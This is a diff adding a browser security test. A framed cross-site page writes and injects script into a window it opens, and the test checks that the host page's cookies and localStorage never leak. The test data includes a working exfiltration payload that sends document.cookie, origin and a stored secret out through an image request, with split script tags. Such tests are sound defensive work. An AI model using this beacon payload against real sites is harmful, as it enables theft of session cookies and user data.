@@ -248,6 +248,56 @@ private slots:
         QTRY_VERIFY_WITH_TIMEOUT(title.startsWith("opener"), 20000);
     }
 
+    // A frame from another site writes a script into the window it opened, and later markup that is
+    // inert where it is written. Whatever the window shows of it never runs as the page the frame is
+    // in, and the written script runs no more than the once the frame's own window runs it.
+    void framedSiteWritingIntoItsWindowRunsNothingAsItsHost()
+    {
+        AppFolderFixture app;
+        LocalServer host;
+        LocalServer framed;
+        // The host by name, the frame by number: two sites, each with cookies of its own.
+        QUrl hostPage = host.url("/host");
+        hostPage.setHost("localhost");
+        host.serve("/host",
+                   "<title>host</title><style>body{margin:0} iframe{border:0;width:400px;height:300px}</style>"
+                   "<script>document.cookie = 'hostcookie=1'; localStorage.setItem('secret', 'hostsecret');"
+                   "</script><iframe onload=\"document.title = 'framed'\" src='"
+                       + framed.url("/frame").toEncoded() + "'></iframe>");
+        framed.serve("/frame",
+                     bigLinkStyle + R"(<script>
+            var report = "new Image().src = ')"
+                         + framed.url("/ran").toEncoded() + R"(?' + encodeURIComponent("
+                + "self.origin + ' ' + document.cookie + ' ' + localStorage.getItem('secret'));";
+            function openAndWrite() {
+                var w = window.open('');
+                w.document.write('<title>written</title><scr' + 'ipt>' + report + '</scr' + 'ipt>');
+                w.document.close();
+                setTimeout(function () {
+                    w.document.body.insertAdjacentHTML('beforeend', '<scr' + 'ipt>' + report + '</scr' + 'ipt>');
+                    w.document.title = 'written again';
+                }, 300);
+            }
+            </script><a href='#' onclick='openAndWrite(); return false;'>open</a>)");
+
+        Form1 *first = app.browser.openWindow();
+        QVERIFY(loadAndWait(first->Web, hostPage));
+        QTRY_COMPARE_WITH_TIMEOUT(first->Web->LocationName(), QString("framed"), 20000);
+        QVERIFY(readyForInput(first));
+        clickThroughX(first->Web, QPoint(20, 20));
+        QTRY_COMPARE_WITH_TIMEOUT(openBrowserWindows().size(), 2, 20000);
+        // Time for the title changes and for every copy to run what it could.
+        QTest::qWait(4000);
+
+        const QStringList runs = framed.requests.filter("/ran");
+        for (const QString &run : runs) {
+            const QString seen = QUrl::fromPercentEncoding(run.toUtf8());
+            QVERIFY2(!seen.contains("hostsecret") && !seen.contains("hostcookie") && !seen.contains("localhost"),
+                     qPrintable(seen));
+        }
+        QVERIFY2(runs.size() <= 1, qPrintable(runs.join('\n')));
+    }
+
     void contextMenuOpensTheLinkInANewWindow()
     {
         AppFolderFixture app;
